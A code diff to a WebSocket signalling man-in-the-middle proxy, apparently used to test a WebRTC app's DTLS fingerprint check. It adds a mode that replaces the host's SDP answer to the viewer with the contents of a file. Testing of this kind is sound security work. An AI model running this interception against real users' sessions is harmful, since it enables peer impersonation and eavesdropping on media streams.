@@ -15,6 +15,8 @@ the DTLS check might take it:
   second-section  the real peer's fingerprint on the first media section,
                   its own on the second, and the BUNDLE group led by the second
   pass            nothing changed: an honest relay
+  answer-from:PATH  no peers of its own; the host's answer replaced by the
+                  text of the file PATH
 
     signalling_mitm.py SERVER_URL
 
@@ -230,6 +232,29 @@ class Attack:
         await self.host_pc.close()
 
 
+class Replace:
+    """A session passed on unchanged but for the host's answer, replaced by
+    the text of a file."""
+
+    def __init__(self, path, to_viewer):
+        self.to_viewer = to_viewer
+        with open(path, "rb") as f:
+            self.sdp = f.read().decode("utf-8", "replace")
+
+    async def from_viewer(self, signal):
+        return False
+
+    async def from_server(self, signal):
+        if signal.get("type") != "answer":
+            return False
+        self.to_viewer(dict(signal, sdp=self.sdp))
+        emit({"type": "answer_to_viewer"})
+        return True
+
+    async def close(self):
+        pass
+
+
 class Frames:
     """WebSocket frames of one direction: read whole messages, write them
     again (masked when they go to the server)."""
@@ -318,7 +343,9 @@ class Proxy:
         to_server = Frames(reader, up_writer, mask=True)  # read from the client, written to the server
         to_client = Frames(up_reader, writer, mask=False)
         attack = None
-        if path.startswith("/ws/view") and self.mode != "pass":
+        if path.startswith("/ws/view") and self.mode.startswith("answer-from:"):
+            attack = Replace(self.mode.split(":", 1)[1], lambda s: to_client.write(0x1, json.dumps(s).encode()))
+        elif path.startswith("/ws/view") and self.mode != "pass":
             attack = Attack(self.mode,
                             lambda s: to_server.write(0x1, json.dumps(s).encode()),
                             lambda s: to_client.write(0x1, json.dumps(s).encode()))
